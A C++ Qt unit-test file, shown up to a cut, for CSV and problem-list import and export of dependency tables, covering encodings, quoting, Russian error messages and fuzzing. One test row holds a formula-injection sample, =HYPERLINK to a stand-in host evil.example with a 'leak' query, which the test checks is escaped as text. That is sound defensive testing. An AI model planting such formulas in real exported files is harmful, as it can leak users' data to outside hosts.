/*
 * The tests build tables of problems with at most one direction of influence per pair, write them
 * as CSV, DOT, GraphML and XLSX bytes, and feed the CSV and problem list readers with good, bad
 * and randomly damaged bytes. A slot ending in _data fills rows of input and expected result, and
 * the slot of the same name runs once per row. The helpers at the top make encoded input and the
 * Russian messages that bad input must give; messages are compared in full, so a change of wording
 * in a reader has to be repeated here. No state passes from one slot to another. The memory test
 * forks and reads /proc, so it needs Linux.
 */
#include "exchange/csvtable.h"
#include "exchange/graphfiles.h"
#include "exchange/problemlist.h"
#include "exchange/textdecoding.h"
#include "exchange/xlsxtable.h"
#include "field/fieldfile.h"
#include "randomtable.h"

#include <QRegularExpression>
#include <QStringEncoder>
#include <QtTest>

#include <array>
#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <random>

#include <fcntl.h>
#include <sys/wait.h>
#include <unistd.h>

// QTest::addColumn and QFETCH find a column's type through Qt's meta-type system. The macro
// specialises a Qt template, so it has to stand outside the unnamed namespace below.
Q_DECLARE_METATYPE(CDependencyTable)

namespace {

using Texts = std::vector<std::string>;

QByteArray Windows1251(const QString& text)
{
    // QStringConverter has no enum value for this encoding, so it is asked for by name. That works
    // only where Qt has a converter for the name, for example through ICU.
    QStringEncoder encoder("windows-1251");
    // encode() gives back a proxy that refers to the encoder and converts only when it is turned
    // into bytes. The QByteArray return type makes that happen here, while the encoder still
    // exists; returning auto would leave a dangling reference.
    return encoder.encode(text);
}

QByteArray Utf16LeWithBom(const QString& text)
{
    // Without WriteBom the encoder emits no mark, and the readers refuse UTF-16 that has none, see
    // kUtf16WithoutMark.
    QStringEncoder encoder(QStringConverter::Utf16LE, QStringConverter::Flag::WriteBom);
    return encoder.encode(text);
}

QByteArray Utf16(const QString& text, QStringConverter::Encoding order, bool mark)
{
    // With `mark` false the result can also be appended to text that already has its mark, as
    // Utf16LeWithUnit does, without a second mark in the middle.
    QStringEncoder encoder(order, mark ? QStringConverter::Flag::WriteBom : QStringConverter::Flag::Default);
    return encoder.encode(text);
}

// The message for a byte of another encoding in UTF-8 text.
QString StrayByte(const char* hex)
{
    // Only the detail of a message, with no place and no full stop. Table tests wrap it with At,
    // list tests with "Строка %1: %2.". `hex` is two capital digits, such as "D1".
    return QStringLiteral("текст файла записан в кодировке UTF-8, а здесь стоит байт %1 другой кодировки; сохраните "
                          "файл целиком в UTF-8")
        .arg(QLatin1String(hex));
}

QString HalfCharacter(const char* hex)
{
    // A detail to be wrapped like StrayByte, with the four hex digits of an unpaired surrogate,
    // such as "DBFF".
    return QStringLiteral("в тексте UTF-16 здесь стоит половина знака (%1) без второй половины: файл повреждён")
        .arg(QLatin1String(hex));
}

// Also a detail that needs a place around it, while the next constant is a whole message: without
// a mark the characters are not known, so no line or column can be named.
const QString kOddByte =
    QStringLiteral("текст UTF-16 кончается здесь лишним байтом, половиной знака: файл обрезан или повреждён");
const QString kUtf16WithoutMark =
    QStringLiteral("Файл, похоже, записан в кодировке UTF-16 без метки порядка байтов, и какие в нём знаки, наверняка "
                   "не сказать. Сохраните его в UTF-8 или в UTF-16 с меткой.");

// UTF-16 with a byte order mark and a unit of its own put in after `before`.
QByteArray Utf16LeWithUnit(const QString& before, char16_t unit, const QString& after)
{
    // The unit is given as a number so that it can be half of a surrogate pair, which makes no
    // character by itself. Its two bytes are copied in the machine's own order, which matches the
    // text around it on a little-endian machine.
    return Utf16LeWithBom(before) + QByteArray(reinterpret_cast<const char*>(&unit), 2) +
           Utf16(after, QStringConverter::Utf16LE, false);
}

// A line of /proc/self/status in kilobytes: VmRSS, VmHWM.
qint64 StatusKilobytes(const char* key)
{
    // The result stays -1 when the file can't be opened or has no such line.
    std::FILE* status = std::fopen("/proc/self/status", "r");
    std::array<char, 256> line{};
    qint64 value = -1;
    while (status && std::fgets(line.data(), static_cast<int>(line.size()), status)) {
        // The key is compared as a prefix, so callers pass the colon too, as in "VmRSS:". atoll
        // then skips the blanks before the number and stops at the unit after it.
        if (std::strncmp(line.data(), key, std::strlen(key)) == 0)
            value = std::atoll(line.data() + std::strlen(key));
    }
    if (status)
        std::fclose(status);
    return value;
}

// Three problems, the third with quotes and a line break; 1 influences 2,
// 3 influences 1.
CDependencyTable Three()
{
    // CPicks is given the number of problems. Picks are set with the larger problem number first,
    // so the direction is told by the Pick value and not by the order of the arguments.
    CDependencyTable table{{"Нехватка кадров", "Сроки; бюджет", "Текучесть \"кадров\"\nи персонала"}, CPicks(3)};
    table.picks.Set(2, 1, Pick::ColumnOnRow);
    table.picks.Set(3, 1, Pick::RowOnColumn);
    return table;
}

// A table of n problems named P1 … Pn with every cell 0, as a spreadsheet
// writes it; `cell` replaces the cell of row i and column j (1-based problems).
QByteArray ZeroTable(int n, int i, int j, const char* cell)
{
    QByteArray bytes;
    for (int k = 1; k <= n; ++k)
        bytes += ";P" + QByteArray::number(k);
    bytes += "\r\n";
    for (int r = 1; r <= n; ++r) {
        bytes += "P" + QByteArray::number(r);
        for (int c = 1; c <= n; ++c)
            bytes += ';' + (r == i && c == j ? QByteArray(cell) : QByteArray("0"));
        bytes += "\r\n";
    }
    return bytes;
}

QString At(int line, int column, const char* letters, const QString& detail)
{
    // Line and column count from 1, with the corner cell in column 1. The letters are passed in
    // rather than computed, so that the tests check the reader's naming against a spelled-out
    // value. Letters and detail go in with one arg() call, so a percent sign with a digit inside
    // the detail is not taken for a placeholder.
    return QStringLiteral("Строка %1, столбец %2 (%3): %4.").arg(line).arg(column).arg(QLatin1String(letters), detail);
}

// Either a table or one message, never both or neither.
void VerifyOneOutcome(const CCsvTableResult& result)
{
    // The two sides differ just when one of table and error is present. A failed QVERIFY returns
    // from this helper only: the failure is recorded, but the calling test goes on.
    QVERIFY(result.table.has_value() != !result.error.isEmpty());
}

} // namespace

// Qt Test finds the tests through the private slots, so a method outside that section would not
// run.
class TestExchange : public QObject {
    Q_OBJECT
private slots:
    void csvWrite_fullSquareOfOnesAndZerosWithQuotedHeads()
    {
        // The expected bytes fix the mark at the start, the semicolon, CR LF line ends and the
        // quoting of heads that hold a separator, a quote or a line break. The "\n" inside the
        // third problem goes out as CR LF too. The 1 in the first row is "1 influences 2", the 1
        // in the last row "3 influences 1".
        QCOMPARE(WriteCsvTable(Three()),
                 QByteArray("\xEF\xBB\xBF"
                            "1: проблема в строке влияет на проблему в столбце;Нехватка кадров;\"Сроки; бюджет\";"
                            "\"Текучесть \"\"кадров\"\"\r\nи персонала\"\r\n"
                            "Нехватка кадров;0;1;0\r\n"
                            "\"Сроки; бюджет\";0;0;0\r\n"
                            "\"Текучесть \"\"кадров\"\"\r\nи персонала\";1;0;0\r\n"));
    }

    // A text a spreadsheet would run goes out as a quoted text cell behind an
    // apostrophe, and comes back as it was.
    void csvWrite_formulaTextsGoOutAsText_data()
    {
        // "text" is the problem as the table holds it, "cell" the exact bytes expected for it in
        // the file.
        QTest::addColumn<QByteArray>("text");
        QTest::addColumn<QByteArray>("cell");
        QTest::newRow("=") << QByteArray("=1+1") << QByteArray("\"'=1+1\"");
        QTest::newRow("a link that leaks")
            << QByteArray("=HYPERLINK(\"http://evil.example/?leak\",\"click\")")
            << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/?leak\"\",\"\"click\"\")\"");
        QTest::newRow("+") << QByteArray("+7 (495) 000-00-00") << QByteArray("\"'+7 (495) 000-00-00\"");
        QTest::newRow("-") << QByteArray("-->") << QByteArray("\"'-->\"");
        QTest::newRow("@") << QByteArray("@SUM(1;2)") << QByteArray("\"'@SUM(1;2)\"");
        QTest::newRow("tab") << QByteArray("\t=1+1") << QByteArray("\"'\t=1+1\"");
        QTest::newRow("line break, written as CR LF") << QByteArray("\n=1+1") << QByteArray("\"'\r\n=1+1\"");
        // Blanks and line breaks before the sign don't hide it: the apostrophe goes in front of
        // them, and the blanks themselves are kept.
        QTest::newRow("spaces before =") << QByteArray("  =1+1") << QByteArray("\"'  =1+1\"");
        // Text that already has an apostrophe before the sign gets one more. Reading takes one
        // off, so '=1+1 goes out as ''=1+1 and comes back as '=1+1; without the extra one it would
        // lose its own.
        QTest::newRow("an apostrophe of its own before =") << QByteArray("'=1+1") << QByteArray("\"''=1+1\"");
        QTest::newRow("two of them") << QByteArray("''-1") << QByteArray("\"'''-1\"");
        // No sign follows the apostrophe here, so nothing is added, and the reader must not strip
        // it either.
        QTest::newRow("an apostrophe before a word") << QByteArray("'Кадры'") << QByteArray("'Кадры'");
        QTest::newRow("an apostrophe alone") << QByteArray("'") << QByteArray("'");
        QTest::newRow("= inside") << QByteArray("a=b") << QByteArray("a=b");
        QTest::newRow("a number") << QByteArray("1") << QByteArray("1");
    }

    void csvWrite_formulaTextsGoOutAsText()
    {
        QFETCH(QByteArray, text);
        QFETCH(QByteArray, cell);
        // The tested text is the second of two problems, so its cell ends the header line and
        // begins the last row.
        CDependencyTable table{{"Первая", text.toStdString()}, CPicks(2)};
        table.picks.Set(2, 1, Pick::RowOnColumn);
        const QByteArray csv = WriteCsvTable(table);
        // Both places are checked with the separators and line ends round them, so a cell with
        // anything extra before or after it doesn't match. The pick "2 influences 1" makes the
        // last row read cell;1;0.
        QVERIFY2(csv.contains(";Первая;" + cell + "\r\n") && csv.contains("\r\n" + cell + ";1;0\r\n"), csv.constData());
        const CCsvTableResult read = ReadCsvTable(csv);
        QVERIFY2(read.table, qPrintable(read.error));
        QCOMPARE(read.table->problems, table.problems);
        QVERIFY(read.table->picks == table.picks);
    }

    void csvRoundTrip_sameTable_data()
    {
        QTest::addColumn<CDependencyTable>("table");
        QTest::newRow("three problems") << Three();
        for (const int n : {1, 2, 7, 18, 60})
            QTest::newRow(qPrintable(QStringLiteral("%1 odd texts").arg(n))) << RandomTable(n, 100u + unsigned(n));
        // CPicks gets its size from the list of odd texts before the problems are filled in, and
        // the two counts have to agree.
        CDependencyTable oddTexts{{}, CPicks(int(kOddTexts.size()))};
        for (const char* text : kOddTexts)
            oddTexts.problems.emplace_back(text);
        // Neighbours are linked in alternating directions: 1 influences 2, 3 influences 2, 3
        // influences 4 and so on. A row or column that slips by one on the way through the file
        // then changes the picks.
        for (int row = 2; row <= oddTexts.picks.GetProblemCount(); ++row)
            oddTexts.picks.Set(row, row - 1, row % 2 ? Pick::RowOnColumn : Pick::ColumnOnRow);
        QTest::newRow("every odd text once, the empty one in the middle") << oddTexts;
        // The header line ends in an empty cell, and the last row begins with one. The reader
        // drops blank cells at the edge of a sheet, so this row makes sure a real problem with an
        // empty text is not dropped with them.
        CDependencyTable lastEmpty{{"Первая", ""}, CPicks(2)};
        QTest::newRow("the last text empty, no influence") << lastEmpty;
    }

    void csvRoundTrip_sameTable()
    {
        QFETCH(CDependencyTable, table);
        const CCsvTableResult read = ReadCsvTable(WriteCsvTable(table));
        QVERIFY2(read.table, qPrintable(read.error));
        QCOMPARE(read.table->problems, table.problems);
        QVERIFY(read.table->picks == table.picks);
    }

    void csvRead_cellSaysRowInfluencesColumn()
    {
        // The row's problem influences the column's for both 1 and "-->", and "<--" turns that
        // round. The heads are digits as well, and must be taken as texts and not as values.
        const CCsvTableResult read = ReadCsvTable(";1;2;3;4\n"
                                                  "1;0;1;0;-->\n"
                                                  "2;0;0;<--;0\n"
                                                  "3;1;0;0;0\n"
                                                  "4;0;0;0;0\n");
        QVERIFY2(read.table, qPrintable(read.error));
        // Only pairs with the larger number first are set. A 1 above the diagonal therefore
        // becomes ColumnOnRow, and a 1 below it RowOnColumn.
        CPicks expected(4);
        expected.Set(2, 1, Pick::ColumnOnRow); // 1 on 2
        expected.Set(4, 1, Pick::ColumnOnRow); // 1 on 4
        expected.Set(3, 2, Pick::RowOnColumn); // 3 on 2, from «<--» in row 2
        expected.Set(3, 1, Pick::RowOnColumn); // 3 on 1
        QVERIFY(read.table->picks == expected);
        QCOMPARE(read.table->problems, (Texts{"1", "2", "3", "4"}));
    }

    void csvRead_whatSpreadsheetsWrite_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        // The rows below are spellings of the table from Three(), so the test needs no expected
        // column.
        const QString excel = QStringLiteral(";Нехватка кадров;\"Сроки; бюджет\";\"Текучесть \"\"кадров\"\"\r\nи персонала\"\r\n"
                                             "Нехватка кадров;0;1;0\r\n"
                                             "\"Сроки; бюджет\";0;0;0\r\n"
                                             "\"Текучесть \"\"кадров\"\"\r\nи персонала\";1;0;0\r\n");
        QTest::newRow("Excel for Russian: semicolons, Windows-1251, CR LF") << Windows1251(excel);
        QTest::newRow("the same in UTF-8 with a byte order mark") << "\xEF\xBB\xBF" + excel.toUtf8();
        // Takes off the last CR LF, two characters.
        QTest::newRow("the same without a final line end") << excel.chopped(2).toUtf8();
        QTest::newRow("Excel's sep= line") << "sep=;\r\n" + excel.toUtf8();
        // With "|" named as the separator, the semicolon in the second head is plain text and
        // needs no quotes.
        QTest::newRow("the sep= line in capitals, another separator")
            << QStringLiteral("SEP=|\r\n|Нехватка кадров|Сроки; бюджет|\"Текучесть \"\"кадров\"\"\r\nи персонала\"\r\n"
                              "Нехватка кадров|0|1|0\r\n"
                              "Сроки; бюджет|0|0|0\r\n"
                              "\"Текучесть \"\"кадров\"\"\r\nи персонала\"|1|0|0\r\n")
                   .toUtf8();
        QTest::newRow("Unicode text: tabs, UTF-16 with a byte order mark")
            << Utf16LeWithBom(QStringLiteral("Проблемы\tНехватка кадров\tСроки; бюджет\t\"Текучесть \"\"кадров\"\"\r\nи персонала\"\r\n"
                                             "Нехватка кадров\t0\t1\t0\r\n"
                                             "Сроки; бюджет\t0\t0\t0\r\n"
                                             "\"Текучесть \"\"кадров\"\"\r\nи персонала\"\t1\t0\t0\r\n"));
        QTest::newRow("commas, LF, semicolon unquoted, every text quoted")
            << QByteArray("\"\",\"Нехватка кадров\",\"Сроки; бюджет\",\"Текучесть \"\"кадров\"\"\nи персонала\"\n"
                          "\"Нехватка кадров\",\"0\",\"1\",\"0\"\n"
                          "Сроки; бюджет,0,0,0\n"
                          "\"Текучесть \"\"кадров\"\"\nи персонала\",1,0,0\n");
        // The break inside the quoted head becomes a lone CR as well, and must still be read as
        // the "\n" of Three().
        QTest::newRow("old Mac line ends") << excel.toUtf8().replace("\r\n", "\r");
        // Both influences stand in the first row here: "-->" in the second problem's column is 1
        // on 2, "<--" in the third's is 3 on 1. The rows below stay blank, as one cell of a pair
        // is enough.
        QTest::newRow("empty cells, arrows, spaces round values, empty diagonal")
            << QByteArray(";Нехватка кадров;\"Сроки; бюджет\";\"Текучесть \"\"кадров\"\"\nи персонала\"\n"
                          "Нехватка кадров;; --> ;<--\n"
                          "\"Сроки; бюджет\";;;\n"
                          "\"Текучесть \"\"кадров\"\"\nи персонала\";;;\n");
        // Only blank surplus may be ignored. A surplus cell with a value is refused, see "cell
        // right of the table" among the bad files.
        QTest::newRow("used range wider and longer than the table, blank lines at the end")
            << QByteArray(";Нехватка кадров;\"Сроки; бюджет\";\"Текучесть \"\"кадров\"\"\r\nи персонала\";;\r\n"
                          "Нехватка кадров;0;1;0;;\r\n"
                          "\"Сроки; бюджет\";0;0;0;; \r\n"
                          "\"Текучесть \"\"кадров\"\"\r\nи персонала\";1;0;0;;\r\n"
                          ";;;;;\r\n"
                          "\r\n"
                          "   \r\n");
        // The search text includes the three zeros, so only the row is changed and not the same
        // head in the first line.
        QTest::newRow("spaces after a closing quote") << excel.toUtf8().replace("\"Сроки; бюджет\";0;0;0",
                                                                               "\"Сроки; бюджет\"  ;0;0;0");
    }

    void csvRead_whatSpreadsheetsWrite()
    {
        QFETCH(QByteArray, bytes);
        const CCsvTableResult read = ReadCsvTable(bytes);
        QVERIFY2(read.table, qPrintable(read.error));
        QCOMPARE(read.table->problems, Three().problems);
        QVERIFY(read.table->picks == Three().picks);
    }

    void csvRead_badFile_oneMessageNamingThePlace_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("message");
        const QString empty = QStringLiteral("Файл пуст: в нём нет таблицы.");
        QTest::newRow("empty") << QByteArray() << empty;
        QTest::newRow("a byte order mark only") << QByteArray("\xEF\xBB\xBF") << empty;
        QTest::newRow("blank lines only") << QByteArray("\r\n \r\n;;;\r\n") << empty;
        // One byte over the limit. The size is still shown as 64 МБ, so both numbers in the
        // message are the same.
        QTest::newRow("huge") << QByteArray(Exchange::MaxTextFileBytes + 1, ';')
                              << QStringLiteral("Файл слишком велик: 64 МБ, а таблица зависимостей не бывает больше 64 МБ.");
        QTest::newRow("binary")
            << QByteArray("\x89PNG\r\n\x1A\n\0\0\0\rIHDR", 16)
            << At(2, 1, "A", QStringLiteral("это не текстовый файл, здесь стоит управляющий символ с кодом 26"));
        // A workbook is a ZIP file and begins with "PK" and the bytes 3 and 4, so the first
        // control character has the code 3.
        QTest::newRow("a workbook taken for CSV")
            << WriteXlsxTable(Three()).value_or(QByteArray())
            << At(1, 1, "A", QStringLiteral("это не текстовый файл, здесь стоит управляющий символ с кодом 3"));
        QTest::newRow("header only") << QByteArray(";А;Б\r\n;;\r\n")
                                     << At(2, 1, "A", QStringLiteral("под строкой заголовков нет ни одной строки с проблемой"));
        QTest::newRow("more heads than rows")
            << QByteArray(";А;Б;В\r\nА;0;1\r\nБ;0;0\r\n")
            << At(1, 4, "D", QStringLiteral("таблица не квадратная: заголовок «В» лишний, строк с проблемами 2"));
        // The place is where the missing head would stand: the corner is column 1, the only head
        // column 2, so column 3.
        QTest::newRow("more rows than heads")
            << QByteArray(";А\r\nА;0;0\r\nБ;0;0\r\n")
            << At(1, 3, "C", QStringLiteral("таблица не квадратная: строк с проблемами 2, а заголовков столбцов 1"));
        // The 2 in the message is the number of cells found in the row, the 3 the number expected
        // with the head. The place is again the first missing cell.
        QTest::newRow("short row") << QByteArray(";А;Б\r\nА;0;1\r\nБ;0\r\n")
                                   << At(3, 3, "C", QStringLiteral("таблица не квадратная: в строке 2 ячеек вместо 3"));
        QTest::newRow("cell right of the table")
            << QByteArray(";А;Б\r\nА;0;1;1\r\nБ;0;0\r\n")
            << At(2, 4, "D", QStringLiteral("таблица не квадратная: ячейка «1» лишняя, проблем в таблице 2"));
        QTest::newRow("heads differ")
            << QByteArray(";А;Б\r\nА;0;1\r\nВ;0;0\r\n")
            << At(3, 1, "A", QStringLiteral("заголовок строки «В» не совпадает с заголовком проблемы 2 в первой строке: «Б»"));
        QTest::newRow("a value that is neither")
            << QByteArray(";А;Б\r\nА;0;да\r\nБ;0;0\r\n")
            << At(2, 3, "C", QStringLiteral("стоит «да» вместо 1, 0, «-->», «<--» или пустой ячейки"));
        QTest::newRow("a problem influencing itself")
            << QByteArray(";А;Б\r\nА; 1 ;0\r\nБ;0;0\r\n")
            << At(2, 2, "B", QStringLiteral("на пересечении проблемы 1 с самой собой стоит «1», а здесь может быть только 0 "
                                            "или пустая ячейка"));
        const QString bothWays =
            QStringLiteral("проблемы 1 и 2 отмечены как влияющие друг на друга, а у пары может быть только одно направление");
        // The pair is complete only at its second cell, so the place is that one, below the
        // diagonal, and not the first.
        QTest::newRow("both directions by 1") << QByteArray(";А;Б\r\nА;0;1\r\nБ;1;0\r\n") << At(3, 2, "B", bothWays);
        QTest::newRow("both directions by arrows") << QByteArray(";А;Б\r\nА;;<--\r\nБ;<--;\r\n") << At(3, 2, "B", bothWays);
        // The place is the opening quote, though the reader learns that it is unclosed only at the
        // end of the file.
        QTest::newRow("a quote left open") << QByteArray(";\"А;Б\r\nА;0;1\r\n")
                                           << At(1, 2, "B", QStringLiteral("кавычка, открытая здесь, не закрыта до конца файла"));
        QTest::newRow("text after a closing quote")
            << QByteArray(";\"А\"Б;В\r\n")
            << At(1, 2, "B", QStringLiteral("после закрывающей кавычки стоит «Б», а не разделитель ячеек"));
        QByteArray tooMany(";А\r\n");
        for (int k = 0; k <= FieldFile::MaxProblems; ++k)
            tooMany += "А;0\r\n";
        QTest::newRow("too many problems")
            << tooMany << At(5002, 1, "A", QStringLiteral("в таблице больше 5000 проблем, столько в поле не поместится"));
        QTest::newRow("lines counted in the file, line breaks in quotes too")
            << QByteArray(";\"А\r\nещё\";Б\r\n\"А\r\nещё\";0;2\r\nБ;0;0\r\n")
            << At(4, 3, "C", QStringLiteral("стоит «2» вместо 1, 0, «-->», «<--» или пустой ячейки"));
        // Problem 27 is in column 28 because of the head column. Z is 26, so 27 is AA and 28 is
        // AB.
        QTest::newRow("columns past Z named as a spreadsheet names them")
            << ZeroTable(30, 1, 27, "x") << At(2, 28, "AB", QStringLiteral("стоит «x» вместо 1, 0, «-->», «<--» или пустой ячейки"));
        // The message keeps the first 40 characters of the value and puts an ellipsis after them.
        QTest::newRow("a long value cut in the message")
            << ZeroTable(2, 2, 1, "Очень длинное значение, которое никак не помещается в сообщение")
            << At(3, 2, "B", QStringLiteral("стоит «Очень длинное значение, которое никак не…» вместо 1, 0, «-->», «<--» или "
                                            "пустой ячейки"));
        // A line break counts as two characters: 30000 + 2 * 2000 = 34000, above 32767. Counted as
        // one each they would make 32000, and the head would pass.
        QTest::newRow("a head too long")
            << ";А;\"" + QByteArray(30000, 'x') + QByteArray("\n").repeated(2000) + "\"\r\nА;0;0\r\nБ;0;0\r\n"
            << At(1, 3, "C", QStringLiteral("в заголовке 34\u00A0000 знаков, а проблема может быть не длиннее 32\u00A0767 знаков"));
        QTest::newRow("one head in Windows-1251")
            << ";Нехватка кадров;" + Windows1251(QStringLiteral("Сроки")) + ";Текучесть\r\nНехватка кадров;0;0;0\r\n"
            << At(1, 3, "C", StrayByte("D1"));
        QTest::newRow("a stray byte in a quoted cell over two lines")
            << QByteArray(";А;Б\r\n\"А\r\nи caf\xE9\";0;0\r\n") << At(2, 1, "A", StrayByte("E9"));
        QTest::newRow("a stray byte at the start of a cell")
            << QByteArray(";Нехватка;Сроки\r\nНехватка;0;\xE9\r\n") << At(2, 3, "C", StrayByte("E9"));
        QTest::newRow("a stray byte at the start of a line")
            << QByteArray(";Нехватка;Сроки\r\n\xE9;0;0\r\n") << At(2, 1, "A", StrayByte("E9"));
        // 0xDBFF is the first half of a surrogate pair, and the "0" after it is no second half.
        QTest::newRow("UTF-16, half a character")
            << Utf16LeWithUnit(QStringLiteral("\tА\tБ\r\nА\t0\t0\r\nБ\t0\t"), 0xDBFF, QStringLiteral("0\r\n"))
            << At(3, 3, "C", HalfCharacter("DBFF"));
        QTest::newRow("UTF-16 without a byte order mark")
            << Utf16(QStringLiteral(";А;Б\r\nА;0;1\r\nБ;0;0\r\n"), QStringConverter::Utf16LE, false) << kUtf16WithoutMark;
    }

    void csvRead_badFile_oneMessageNamingThePlace()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QString, message);
        // Null bytes are meant only for the row "empty". The workbook row falls back to null bytes
        // if WriteXlsxTable gives nothing, and this line then tells that failure from a wrong
        // message.
        QVERIFY(!bytes.isNull() || message.startsWith(QStringLiteral("Файл пуст")));
        const CCsvTableResult read = ReadCsvTable(bytes);
        QVERIFY(!read.table);
        QCOMPARE(read.error, message);
    }

    // Thousands of damaged tables: each is refused with one message that
    // names a place, or read as a table that writes and reads back the same.
    void csvRead_mutatedFiles_refusedOrReadWhole()
    {
        // The fourth seed drops the three bytes of the UTF-8 mark before it is encoded in
        // Windows-1251, which has no character for the mark.
        const std::vector<QByteArray> seeds = {WriteCsvTable(Three()), WriteCsvTable(RandomTable(6, 1)),
                                               WriteCsvTable(RandomTable(12, 2)),
                                               Windows1251(QString::fromUtf8(WriteCsvTable(Three()).sliced(3))),
                                               QByteArray(";А;Б\nА;;-->\nБ;;\n")};
        // The zero byte is built with an explicit length, since a literal would end at it and give
        // an empty token.
        const std::vector<QByteArray> tokens = {";", ",", "\t", "\"", "\"\"", "\r\n", "\n", "\r", "1", "0", "-->",
                                                "<--", " ", "sep=,\n", "\xEF\xBB\xBF", "\xFF", "\xD0", "\x01",
                                                QByteArray(1, '\0'), ";;;\r\n"};
        const QRegularExpression place(QStringLiteral("^Строка \\d+, столбец \\d+ \\([A-Z]+\\): .+\\.$"));
        // A fixed seed repeats the same choices on each run, so a failure can be run again. The
        // numbers are cut with % because the results of the standard distributions may differ
        // between libraries.
        std::mt19937 random(20260301);
        int read = 0;
        int placed = 0;
        for (int i = 0; i < 20000; ++i) {
            QByteArray bytes = seeds[random() % seeds.size()];
            const int mutations = 1 + static_cast<int>(random() % 3);
            // A cut can leave nothing, and the next step would then divide by a size of zero.
            for (int m = 0; m < mutations && !bytes.isEmpty(); ++m) {
                const auto at = static_cast<qsizetype>(random() % static_cast<unsigned>(bytes.size()));
                switch (random() % 6) {
                case 0:
                    bytes[at] = static_cast<char>(random() % 256);
                    break;
                case 1:
                    bytes.insert(at, tokens[random() % tokens.size()]);
                    break;
                case 2:
                    bytes.remove(at, 1 + static_cast<qsizetype>(random() % 12));
                    break;
                case 3:
                    // Repeats up to 20 bytes of the file somewhere else, which can double a row or
                    // half a quoted cell. mid() returns bytes of its own, so inserting them into
                    // their source is fine.
                    bytes.insert(at, bytes.mid(random() % static_cast<unsigned>(bytes.size()), 20));
                    break;
                case 4:
                    bytes.truncate(at);
                    break;
                default:
                    // Ten characters that matter to the parser and the zero that ends the literal:
                    // index 10 is that zero, so one draw in eleven puts in a NUL byte.
                    bytes[at] = ";,\t\"\n01-><"[random() % 11];
                    break;
                }
            }
            const CCsvTableResult result = ReadCsvTable(bytes);
            VerifyOneOutcome(result);
            if (!result.table) {
                // A refusal without a place is accepted for two reasons only, an empty file and
                // UTF-16 without a mark, as neither has a cell to point at.
                const bool named = place.match(result.error).hasMatch();
                QVERIFY2(named || result.error == QStringLiteral("Файл пуст: в нём нет таблицы.") ||
                             result.error.startsWith(QStringLiteral("Файл, похоже, записан в кодировке UTF-16 без метки")),
                         qPrintable(result.error));
                placed += named ? 1 : 0;
                continue;
            }
            ++read;
            QCOMPARE(result.table->picks.GetProblemCount(), static_cast<int>(result.table->problems.size()));
            // Nobody knows what a damaged file should mean, so the table is compared with itself
            // after being written and read once more.
            const CCsvTableResult again = ReadCsvTable(WriteCsvTable(*result.table));
            QVERIFY2(again.table && *again.table == *result.table, bytes.constData());
        }
        qInfo("%d read, %d refused with a place", read, placed);
        // The mutator reaches both sides of the reader.
        QVERIFY(read > 500);
        QVERIFY(placed > 5000);
    }

    void problemList_oneProblemPerLine_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<Texts>("problems");
        QTest::newRow("UTF-8 with a byte order mark, CR LF")
            << QByteArray("\xEF\xBB\xBFНехватка кадров\r\nСроки\r\n") << Texts{"Нехватка кадров", "Сроки"};
        QTest::newRow("Windows-1251, LF, blank lines skipped")
            << Windows1251(QStringLiteral("\nНехватка кадров\n\n \t \nСроки")) << Texts{"Нехватка кадров", "Сроки"};
        // A lone CR ends a line, and the one at the end of the file starts no further problem.
        // Blanks round a text are part of it, though a line of nothing but blanks is skipped.
        QTest::newRow("CR line ends, spaces and tabs kept")
            << QByteArray("  Отступ\t\rКонец  \r") << Texts{"  Отступ\t", "Конец  "};
        QTest::newRow("UTF-16 with a byte order mark") << Utf16LeWithBom(QStringLiteral("Первая\r\nВторая"))
                                                       << Texts{"Первая", "Вторая"};
        QTest::newRow("line and paragraph separators split as when pasted")
            << QByteArray("Первая\xE2\x80\xA8Вторая\xE2\x80\xA9Третья") << Texts{"Первая", "Вторая", "Третья"};
        QTest::newRow("Windows-1251, one line without a line end")
            << QByteArray("\xCF\xF0\xEE\xE1\xEB\xE5\xEC\xE0") << Texts{"Проблема"};
        QTest::newRow("a line as long as a problem may be")
            << "Первая\n" + QByteArray(32767, 'x') << Texts{"Первая", std::string(32767, 'x')};
        // Some neighbouring letters are valid UTF-8 by chance: "Рё" is D0 B8 and "Ы…" is DB 85. A
        // few such pairs must not make the reader take the file for damaged UTF-8.
        QTest::newRow("Windows-1251 whose letters make a UTF-8 pair here and there")
            << Windows1251(QStringLiteral("«НЕТ» — Рёв медведя\nЫ…")) << Texts{"«НЕТ» — Рёв медведя", "Ы…"};
        QTest::newRow("UTF-16 big end first, a character beyond the first plane")
            << Utf16(QStringLiteral("Первая 😀\nВторая"), QStringConverter::Utf16BE, true) << Texts{"Первая 😀", "Вторая"};
    }

    void problemList_oneProblemPerLine()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(Texts, problems);
        const CProblemListResult read = ReadProblemList(bytes);
        QVERIFY2(read.problems, qPrintable(read.error));
        QCOMPARE(*read.problems, problems);
    }

    void problemList_badFile_oneMessage_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QString>("message");
        const QString empty = QStringLiteral("В файле нет ни одной проблемы: он пуст или в нём одни пустые строки.");
        QTest::newRow("empty") << QByteArray() << empty;
        QTest::newRow("blank lines") << QByteArray("\r\n \t\r\n\r") << empty;
        QTest::newRow("binary")
            << QByteArray("Первая\r\nВто\x01рая")
            << QStringLiteral("Строка 2: это не текстовый файл, в нём стоит управляющий символ с кодом 1.");
        QByteArray many;
        for (int k = 0; k <= FieldFile::MaxProblems; ++k)
            many += "Проблема\n\n";
        QTest::newRow("too many problems")
            << many << QStringLiteral("Строка 10001: в списке больше 5000 проблем, столько в поле не поместится.");
        QTest::newRow("huge") << QByteArray(Exchange::MaxTextFileBytes + 1, 'x')
                              << QStringLiteral("Файл слишком велик: 64 МБ, а список проблем не бывает больше 64 МБ.");
        const QString list = QStringLiteral("Нехватка кадров\r\nСроки\r\n");
        const QString tooLong = QStringLiteral("Строка %1: в ней %2 знаков, а проблема может быть не длиннее 32\u00A0767 знаков.");
        QTest::newRow("a line one character too long")
            << "Первая\n" + QByteArray(32768, 'x') << tooLong.arg(2).arg(QStringLiteral("32\u00A0768"));
        // The limit counts characters and not bytes: "Ж" takes two bytes in UTF-8, and the message
        // says 40000 and not 80000.
        QTest::newRow("a line of Cyrillic too long")
